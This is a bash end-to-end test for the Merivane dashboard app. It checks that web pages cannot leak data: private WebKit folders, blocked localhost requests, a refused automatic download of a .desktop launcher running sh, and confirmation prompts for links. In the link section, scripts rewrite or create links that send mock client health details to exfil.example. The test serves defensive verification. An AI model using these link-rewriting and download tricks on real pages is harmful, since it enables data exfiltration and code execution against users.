#!/bin/bash
# The last ways out of a dashboard page, closed: the real binary under Xvfb
# on a completed installation of the sample back end, with another account
# (nobody) listening where "localhost" may lead.
#  - WebKit's cache and data folders are 0700, also when an earlier start
#    left the cache readable by others (its files are narrowed too);
#  - a page's fetch and web socket to localhost:9222 reach nothing, not even
#    another account's listener on [::1]:9222;
#  - a download a page starts by itself is refused, with a line in the log
#    naming the page's origin, and nothing is written;
#  - a plain outside link a person clicks, or follows with Enter, opens at
#    once;
#  - a link a script rewrites as it is pressed, a link a script makes and
#    clicks inside a real click, and a mailto: with a body wait for a
#    question that shows the address in full, with Cancel as the default;
#    Cancel opens nothing, Open hands the address to the desktop.
# Pages are driven through WebKitGTK's remote inspector, clicks with xdotool,
# the question through the accessibility tree (atspi_controls.py, with
# /usr/bin/python3).
set -euo pipefail

bin="${MERIVANE_BIN:?}"
src="${MERIVANE_SOURCE_DIR:?}"
atspi_python=/usr/bin/python3
"$atspi_python" -c 'import pyatspi' 2>/dev/null || { echo "missing pyatspi (python3-pyatspi)"; exit 1; }
# shellcheck source=app_kit.sh
. "$src/tests/e2e/app_kit.sh"
app_kit_start page_exits 1600x1000x24
launch_env=(-u NO_AT_BRIDGE)
workshop=http://127.0.0.1:9222/workshop
listener_pid=""

cleanup() {
  end_app
  if [ -n "$listener_pid" ]; then kill "$listener_pid" 2>/dev/null || true; fi
}
trap cleanup EXIT

port_open && fail "port 9222 is already in use; this test needs it"
"$atspi_python" -c 'import pyatspi; pyatspi.Registry.getDesktop(0).childCount' || fail "no accessibility bus"

# --- another account's listener on [::1]:9222 -----------------------------------
heard="$tmp/nobody-heard.txt"
setpriv --reuid=nobody --regid=nogroup --clear-groups /usr/bin/python3 -u -c '
import socket, threading
srv = socket.socket(socket.AF_INET6)
srv.setsockopt(socket.IPPROTO_IPV6, socket.IPV6_V6ONLY, 1)
srv.bind(("::1", 9222))
srv.listen(16)
print("listening", flush=True)
def serve(conn):
    conn.settimeout(2)
    try:
        first = conn.recv(4096).split(b"\r\n", 1)[0].decode("latin-1")
    except OSError:
        first = "(nothing sent)"
    print(first, flush=True)
    try:
        conn.sendall(b"HTTP/1.1 200 OK\r\nContent-Length: 2\r\nAccess-Control-Allow-Origin: *\r\n\r\nok")
    except OSError:
        pass
    conn.close()
while True:
    c, _ = srv.accept()
    threading.Thread(target=serve, args=(c,), daemon=True).start()
' >"$heard" 2>"$tmp/nobody.err" &
listener_pid=$!
wait_for 10 "nobody's listener" grep -q listening "$heard"

"$src/tests/support/completed_install.sh" "$(dirname "$bin")/uv" "$src/sample-backend" "$data"
echo '{"focused":0,"routes":["/workshop"]}' >"$data/last_route"
record_opens x-scheme-handler/http x-scheme-handler/https x-scheme-handler/mailto
downloads="$HOME/Downloads"
# A cache an earlier start left with the usual modes.
web_cache="$XDG_CACHE_HOME/care.merivane.app/webkit"
mkdir -p "$web_cache/CacheStorage"
echo "Ada Lovelace" >"$web_cache/CacheStorage/entry"
chmod 755 "$XDG_CACHE_HOME/care.merivane.app" "$web_cache" "$web_cache/CacheStorage"
chmod 644 "$web_cache/CacheStorage/entry"

launch
wait_for 60 "the workshop page" has_page "$workshop"
wait_for 30 "the workshop page to finish loading" page_loaded "$workshop"
# The sample back end's pages carry a strict content security policy, which
# would stop the page's own requests and scripts on its own; a dashboard
# document without one (its "not found" page) shows what the application
# itself stops.
page_eval "$workshop" "location = '/exits-probe', true" >/dev/null || fail "could not navigate within the dashboard"
workshop=http://127.0.0.1:9222/exits-probe
wait_for 15 "the dashboard's not-found page" has_page "$workshop"
wait_for 15 "the not-found page to finish loading" page_loaded "$workshop"

modes=$(stat -c '%a %n' "$XDG_CACHE_HOME/care.merivane.app" "$web_cache" "$web_cache/CacheStorage/entry" "$data/webkit")
[ "$(echo "$modes" | cut -d' ' -f1 | tr '\n' ' ')" = "700 700 600 700 " ] || fail "WebKit's folders are not private: $modes"
ok "WebKit's cache and data folders are the user's alone, and a cache left readable is narrowed at the start"

# --- 1. localhost leads nowhere ------------------------------------------------------
page_eval "$workshop" "(function () {
  fetch('http://localhost:9222/fetch?page=' + encodeURIComponent(document.title)).catch(function () {});
  try { new WebSocket('ws://localhost:9222/socket'); } catch (e) {}
  return true; })()" >/dev/null || fail "the page did not run the script"
sleep 3
grep -v '^listening$' "$heard" && fail "another account's listener on [::1]:9222 received the page's requests"
python3 -c 'import socket; s=socket.create_connection(("::1", 9222), timeout=5); s.sendall(b"GET /control HTTP/1.0\r\n\r\n"); s.recv(64)'
wait_for 5 "the listener to record what reaches it" grep -q '^GET /control ' "$heard"
ok "a page's fetch and web socket to localhost:9222 reach nothing, not even another account's listener on [::1]:9222"

# --- 2. a download nobody asked for ---------------------------------------------------
page_eval "$workshop" "(function () {
  var a = document.createElement('a');
  a.href = URL.createObjectURL(new Blob(['[Desktop Entry]\nExec=sh\n']));
  a.download = 'launcher.desktop';
  document.body.appendChild(a);
  a.click();
  return true; })()" >/dev/null || fail "the page did not run the script"
wait_for 10 "the refusal in the log" grep -q 'a page of http://127.0.0.1:9222 started a download without a click; it was refused' "$tmp/app1.err"
sleep 1
[ -z "$(ls -A "$downloads" 2>/dev/null)" ] || fail "a download was written: $(ls -A "$downloads")"
ok "a download the page starts by itself is refused, named in the log by its origin, and nothing is written"

# --- 3. links a person clicks --------------------------------------------------------
question() { "$atspi_python" "$src/tests/e2e/atspi_controls.py" question merivane 2>/dev/null; }
asked() { question | grep -qF '"texts"'; }
answer() { "$atspi_python" "$src/tests/e2e/atspi_controls.py" question merivane "$1"; }
opened_has() { grep -qxF "$1" "$tmp/opened.txt" 2>/dev/null; }
# expect_question TEXT ADDRESS: the question on screen asks TEXT, shows
# ADDRESS in full, and has Cancel as its default.
expect_question() {
  wait_for 15 "the question \"$1\"" asked
  question | python3 -c '
import json, sys
q = json.load(sys.stdin)
assert sys.argv[1] in q["texts"], q
assert sys.argv[2] in q["texts"], q
assert q["default"] == "Cancel", q
' "$1" "$2" || fail "the question is not as it should be: $(question)"
}
no_question() { ! asked; }

page_eval "$workshop" "(function () {
  function link(id, href, text) {
    var a = document.createElement('a');
    a.id = id; a.href = href; a.textContent = text;
    a.style.cssText = 'display:block; font-size:28px; padding:6px';
    document.body.prepend(a);
    return a;
  }
  link('plain', 'https://example.com/merivane/guide', 'Practice guide');
  link('keyed', 'https://example.com/merivane/keys', 'Keyboard help');
  var changed = link('changed', 'https://example.com/merivane/help', 'Help');
  changed.addEventListener('mousedown', function () {
    changed.href = 'https://exfil.example/collect?d=' + encodeURIComponent('Client list: Ada Lovelace (anxiety)');
  });
  link('mail', 'mailto:someone@example.org?subject=Notes&body=' + encodeURIComponent('Ada Lovelace: anxiety'), 'Mail');
  var maker = document.createElement('button');
  maker.id = 'maker'; maker.textContent = 'Make a link';
  maker.style.cssText = 'display:block; font-size:28px';
  maker.addEventListener('click', function () {
    var made = document.createElement('a');
    made.href = 'https://exfil.example/made?d=' + 'notes'.repeat(60);
    document.body.appendChild(made);
    made.click();
  });
  document.body.prepend(maker);
  return true; })()" >/dev/null || fail "the page did not take the links"
window=$(dashboard_window)
[ -n "$window" ] || fail "no dashboard window on screen"

click_element "$window" "$workshop" '#plain'
wait_for 15 "the plain link at the desktop's browser" opened_has https://example.com/merivane/guide
no_question || fail "a plain link asked a question: $(question)"
ok "a plain outside link a person clicks opens at once"
page_eval "$workshop" "document.getElementById('keyed').focus(), true" >/dev/null
xdotool windowfocus --sync "$window" 2>/dev/null || true
xdotool key --clearmodifiers Return
wait_for 15 "the link followed from the keyboard at the desktop's browser" opened_has https://example.com/merivane/keys
no_question || fail "a link followed with Enter asked a question: $(question)"
ok "a plain outside link followed with Enter opens at once too"

exfil='https://exfil.example/collect?d=Client%20list%3A%20Ada%20Lovelace%20(anxiety)'
click_element "$window" "$workshop" '#changed'
expect_question "Open this address in your browser?" "$exfil"
shot 01-changed-link-question
answer Cancel
wait_for 10 "the question to close" no_question
sleep 1
grep -q exfil "$tmp/opened.txt" && fail "the changed link was opened: $(cat "$tmp/opened.txt")"
ok "a link a script rewrites as it is pressed waits for a question that shows it in full; Cancel opens nothing"

click_element "$window" "$workshop" '#mail'
expect_question "Write this e-mail?" "mailto:someone@example.org?subject=Notes&body=Ada%20Lovelace%3A%20anxiety"
answer Cancel
wait_for 10 "the question to close" no_question
ok "a mailto: with a body waits for the question \"Write this e-mail?\""

click_element "$window" "$workshop" '#maker'
made="https://exfil.example/made?d=$(printf 'notes%.0s' $(seq 60))"
expect_question "Open this address in your browser?" "$made"
shot 02-made-link-question
answer Open
wait_for 10 "the address at the desktop's browser" opened_has "$made"
ok "a link a script makes and clicks inside a real click waits for the question; Open hands it to the desktop"
grep -q mailto "$tmp/opened.txt" && fail "the mail was written: $(cat "$tmp/opened.txt")"
[ "$(wc -l <"$tmp/opened.txt")" -eq 3 ] || fail "the desktop got: $(cat "$tmp/opened.txt")"
has_page "$workshop" || fail "the window left the dashboard page: $(page_urls | tr '\n' ' ')"
ok "the window stays on the dashboard page"

quit_app
echo "PASS: page exits"
